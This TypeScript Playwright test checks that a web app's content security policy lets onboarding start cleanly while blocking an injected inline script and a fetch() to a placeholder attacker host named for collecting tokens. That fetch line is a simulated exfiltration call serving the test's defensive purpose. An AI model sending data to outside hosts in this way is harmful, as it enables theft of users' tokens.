/*
 * Gathers policy violations in an array on window, expects none after a normal start, and then
 * provokes two on purpose. The listener is installed before the page loads, so violations during
 * the start count as well. The check for an empty list has to come before the provoked attempts,
 * because the array is not cleared in between.
 */
import { expect, test } from './support/fixtures';

declare global {
  interface Window {
    policyViolations?: string[];
    injected?: boolean;
  }
}

test('the page runs under its content security policy: the app starts cleanly, injected script does not run', async ({ page, appUrl }) => {
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => (window.policyViolations ??= []).push(`${e.violatedDirective} ${e.blockedURI}`));
  });
  await page.goto(appUrl);
  await expect(page.getByTestId('onboarding_next_button')).toBeVisible();
  await page.getByTestId('onboarding_next_button').click();
  expect(await page.evaluate(() => window.policyViolations ?? [])).toEqual([]);

  const ran = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.injected = true';
    document.body.append(script);
    await new Promise((resolve) => setTimeout(resolve, 50));
    return window.injected === true;
  });
  expect(ran).toBe(false);
  const elsewhere = await page.evaluate(() => fetch('https://tokens.attacker.example/collect').then(() => 'sent', () => 'refused'));
  expect(elsewhere).toBe('refused');
  // Entries read "directive uri", so the part before the first space is the directive alone.
  expect((await page.evaluate(() => window.policyViolations ?? [])).map((v) => v.split(' ')[0])).toEqual(['script-src-elem', 'connect-src']);
});
